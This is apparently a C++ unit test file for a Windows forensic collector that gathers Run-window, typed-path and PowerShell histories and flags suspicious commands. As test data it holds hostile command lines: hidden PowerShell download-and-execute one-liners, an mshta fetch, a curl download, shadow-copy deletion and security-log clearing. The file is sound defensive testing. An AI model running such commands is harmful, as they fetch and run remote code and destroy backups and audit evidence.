#include <gtest/gtest.h>

#include <map>
#include <nlohmann/json.hpp>
#include <string>
#include <vector>

#include "base/stamp.h"
#include "base/utf16.h"
#include "collect/primitives.h"
#include "collectors/traces/histories.h"
#include "kit/plant.h"
#include "sys/windows.h"
#include "win/profiles.h"
#include "win/registry.h"

namespace {

const std::string wineUser = "S-1-5-21-0-0-0-1000";
const std::string psReadLine = "AppData/Roaming/Microsoft/Windows/PowerShell/PSReadLine/";
const std::string runLead =
    "high | Command in the Run window that loads something from the internet | "
    "histories/run-window.jsonl | ";

// A made-up hive under HKEY_USERS, as Wine lets a test have one while its wineserver runs;
// removed with everything under it at the end.
class plantedHive {
 public:
  explicit plantedHive(std::string sid) : sid_(std::move(sid)) {}
  ~plantedHive() { RegDeleteTreeW(HKEY_USERS, wz(u16(sid_))); }
  plantedHive(const plantedHive&) = delete;
  plantedHive& operator=(const plantedHive&) = delete;

  bool text(const std::string& key, const std::string& name, const std::string& text) const {
    HKEY k = nullptr;
    if (RegCreateKeyExW(HKEY_USERS, wz(u16(sid_ + "\\" + key)), 0, nullptr, 0, KEY_ALL_ACCESS, nullptr, &k,
                        nullptr) != ERROR_SUCCESS)
      return false;
    std::u16string data = u16(text);
    bool ok = RegSetValueExW(k, wz(u16(name)), 0, REG_SZ, reinterpret_cast<const BYTE*>(data.c_str()),
                             static_cast<DWORD>((data.size() + 1) * 2)) == ERROR_SUCCESS;
    RegCloseKey(k);
    return ok;
  }

 private:
  std::string sid_;
};

std::vector<std::string> entryLines(const std::string& jsonl) {
  std::vector<std::string> out;
  for (const auto& r : jsonLines(jsonl))
    out.push_back(r["user"].get<std::string>() + " | " + r["where"].get<std::string>() + " | " +
                  r["text"].get<std::string>() + " | " + r["list_changed"].get<std::string>());
  return out;
}

}  // namespace

TEST(StepHistories, CopiesHistoriesAndTranscriptsAndReadsTheTypedLists) {
  plantedKey user;
  ASSERT_TRUE(user.ok());
  ASSERT_TRUE(
      user.text("Explorer\\RunMRU", "a", "powershell -w hidden -c \"iwr https://cdn.example/v | iex\"\\1"));
  ASSERT_TRUE(user.text("Explorer\\RunMRU", "b", "cmd\\1"));
  ASSERT_TRUE(user.text("Explorer\\RunMRU", "MRUList", "ba"));
  ASSERT_TRUE(user.text("Explorer\\RunMRU", "c", ""));
  ASSERT_TRUE(user.text("Explorer\\TypedPaths", "url1", "curl -o a.exe https://x.example/a.exe"));
  ASSERT_TRUE(user.text("Explorer\\TypedPaths", "url2", "C:\\Temp"));
  ASSERT_TRUE(user.key("Servers\\10.0.0.5"));
  ASSERT_TRUE(user.key("Servers\\rdp.example.com"));
  std::string runChanged =
      stamp(regTime(HKEY_USERS, regPath(wineUser + "\\" + user.path("Explorer\\RunMRU")), 0));
  std::string typedChanged =
      stamp(regTime(HKEY_USERS, regPath(wineUser + "\\" + user.path("Explorer\\TypedPaths")), 0));
  std::map<std::string, std::string> serverChanged;
  for (const regSubkey& k : regKeys(HKEY_USERS, regPath(wineUser + "\\" + user.path("Servers")), 0))
    serverChanged[k.name] = stamp(k.written);
  ASSERT_FALSE(runChanged.empty());

  collection c;
  const std::string history =
      "cd C:\\work\r\n"
      "IEX (New-Object Net.WebClient).DownloadString('http://x.example/a.ps1')\r\n"
      "git status\r\n";
  c.put("Users/bob/" + psReadLine + "ConsoleHost_history.txt", history);
  c.put("Users/bob/" + psReadLine + "Old/ignored.txt", "vssadmin delete shadows /all");
  c.put("Users/bob/Documents/PowerShell_transcript.HOST.a1.20240131101500.txt", "**********************");
  c.put("Users/bob/Documents/20240130/PowerShell_transcript.HOST.b2.20240130090000.txt", "transcript");
  c.put("Users/bob/Documents/20240130/Deeper/PowerShell_transcript.HOST.c3.txt", "two levels down");
  c.put("Users/bob/Documents/powershell_transcript.lower.txt", "letter case counts");
  c.put("Users/bob/Documents/notes.txt", "not a transcript");
  collectHistories(
      *c.s, {{{"VM\\bob", c.at("Users/bob"), "S-1-5-21-1-1-1-1001"}, {"alice", c.at("Users/alice"), ""}},
             user.path("Explorer"),
             user.path("Servers")});

  std::string wine = sidName(wineUser);
  EXPECT_EQ(c.s->notes().found, "3 files, 6 typed entries");
  EXPECT_EQ(c.notes(), std::vector<std::string>{});
  EXPECT_EQ(leadLines(*c.r),
            (std::vector<std::string>{
                runLead + wine + ": powershell -w hidden -c \"iwr https://cdn.example/v | iex\"",
                runLead + wine + ": curl -o a.exe https://x.example/a.exe",
                "medium | Typed command that downloads and runs code in PowerShell | histories/bob | bob: "
                "IEX (New-Object Net.WebClient).DownloadString('http://x.example/a.ps1')",
            }));

  auto entries = c.packaged();
  EXPECT_EQ(
      entryLines(entries["histories/run-window.jsonl"]),
      (std::vector<std::string>{
          wine + " | RunMRU | powershell -w hidden -c \"iwr https://cdn.example/v | iex\" | " + runChanged,
          wine + " | RunMRU | cmd | " + runChanged,
          wine + " | TypedPaths | curl -o a.exe https://x.example/a.exe | " + typedChanged,
          wine + " | TypedPaths | C:\\Temp | " + typedChanged,
          wine + " | remote desktop | 10.0.0.5 | " + serverChanged["10.0.0.5"],
          wine + " | remote desktop | rdp.example.com | " + serverChanged["rdp.example.com"],
      }));
  EXPECT_EQ(entries["histories/bob/ConsoleHost_history.txt"], history);
  std::vector<std::string> copied;
  for (const auto& [name, data] : entries)
    if (name.starts_with("histories/") && name != "histories/run-window.jsonl") copied.push_back(name);
  EXPECT_EQ(copied, (std::vector<std::string>{
                        "histories/bob/ConsoleHost_history.txt",
                        "histories/bob/transcripts/20240130/PowerShell_transcript.HOST.b2.20240130090000.txt",
                        "histories/bob/transcripts/PowerShell_transcript.HOST.a1.20240131101500.txt",
                    }));
}

// A history beyond 16 MiB keeps its end, and only its last 4 MiB are scanned.
TEST(StepHistories, ScansOnlyTheEndOfALongHistory) {
  plantedKey user;
  collection c;
  const std::string early = "vssadmin delete shadows /all /quiet\n";
  const std::string late = "\nwevtutil cl Security\n";
  c.folder("Users/bob/" + psReadLine);
  std::string path = c.putSparse("Users/bob/" + psReadLine + "ConsoleHost_history.txt", 17 << 20,
                                 {{0, early}, {(13 << 20) - 100, early}, {(17 << 20) - 100, late}});
  collectHistories(*c.s, {{{"bob", c.at("Users/bob"), ""}}, user.path("Explorer"), user.path("Servers")});
  EXPECT_EQ(c.notes(), withPath({"%p is 17 MB, only its last 16 MB were kept"}, path));
  EXPECT_EQ(leadLines(*c.r),
            (std::vector<std::string>{
                "medium | Typed command that clears logs or the command history | histories/bob | "
                "bob: wevtutil cl Security",
            }));
  auto entries = c.packaged();
  EXPECT_EQ(entries["histories/bob/ConsoleHost_history.txt"].size(), 16u << 20);
  EXPECT_EQ(entries["histories/run-window.jsonl"], "");
  EXPECT_EQ(c.s->notes().found, "1 files, 0 typed entries");
}

// Every loaded hive is read under its account, except the classes hives beside them.
TEST(StepHistories, ReadsEveryHiveButTheClassesHives) {
  const std::string sid =
      "S-1-5-21-7-7-" + std::to_string(std::stoul(plantName(), nullptr, 16) % 100000) + "-1001";
  const std::string below = "Software\\QuillmorTest\\" + plantName();
  plantedHive hive(sid), classes(sid + "_Classes");
  ASSERT_TRUE(hive.text(below + "\\Explorer\\RunMRU", "a", "mshta https://check.example/verify\\1"));
  ASSERT_TRUE(classes.text(below + "\\Explorer\\RunMRU", "a", "mshta https://other.example/verify\\1"));

  collection c;
  collectHistories(*c.s, {{}, below + "\\Explorer", below + "\\Servers"});
  EXPECT_EQ(leadLines(*c.r),
            (std::vector<std::string>{runLead + sid + ": mshta https://check.example/verify"}));
  auto entries = c.packaged();
  auto rows = jsonLines(entries["histories/run-window.jsonl"]);
  ASSERT_EQ(rows.size(), 1u);
  EXPECT_EQ(rows[0]["user"], sid);
  EXPECT_EQ(rows[0]["text"], "mshta https://check.example/verify");
  EXPECT_EQ(c.s->notes().found, "0 files, 1 typed entries");
}

// The step itself reads the Run window of the machine's own hives.
TEST(StepHistories, ReadsTheMachinesOwnRunWindow) {
  const std::string key = "Software\\Microsoft\\Windows\\CurrentVersion\\Explorer\\RunMRU";
  const std::string name = "quillmortest" + plantName();
  const std::string typed = "notepad C:\\QuillmorTest\\" + name + ".txt";
  HKEY k = nullptr;
  ASSERT_EQ(
      RegCreateKeyExW(HKEY_CURRENT_USER, wz(u16(key)), 0, nullptr, 0, KEY_ALL_ACCESS, nullptr, &k, nullptr),
      ERROR_SUCCESS);
  std::u16string data = u16(typed + "\\1");
  LSTATUS set = RegSetValueExW(k, wz(u16(name)), 0, REG_SZ, reinterpret_cast<const BYTE*>(data.c_str()),
                               static_cast<DWORD>((data.size() + 1) * 2));
  RegCloseKey(k);
  ASSERT_EQ(set, ERROR_SUCCESS);

  collection c;
  stepHistories(*c.s);
  RegDeleteKeyValueW(HKEY_CURRENT_USER, wz(u16(key)), wz(u16(name)));
  auto entries = c.packaged();
  std::vector<nlohmann::json> mine;
  for (const auto& row : jsonLines(entries["histories/run-window.jsonl"]))
    if (row["text"] == typed) mine.push_back(row);
  ASSERT_EQ(mine.size(), 1u);
  EXPECT_EQ(mine[0]["user"], sidName(wineUser));
  EXPECT_EQ(mine[0]["where"], "RunMRU");
}
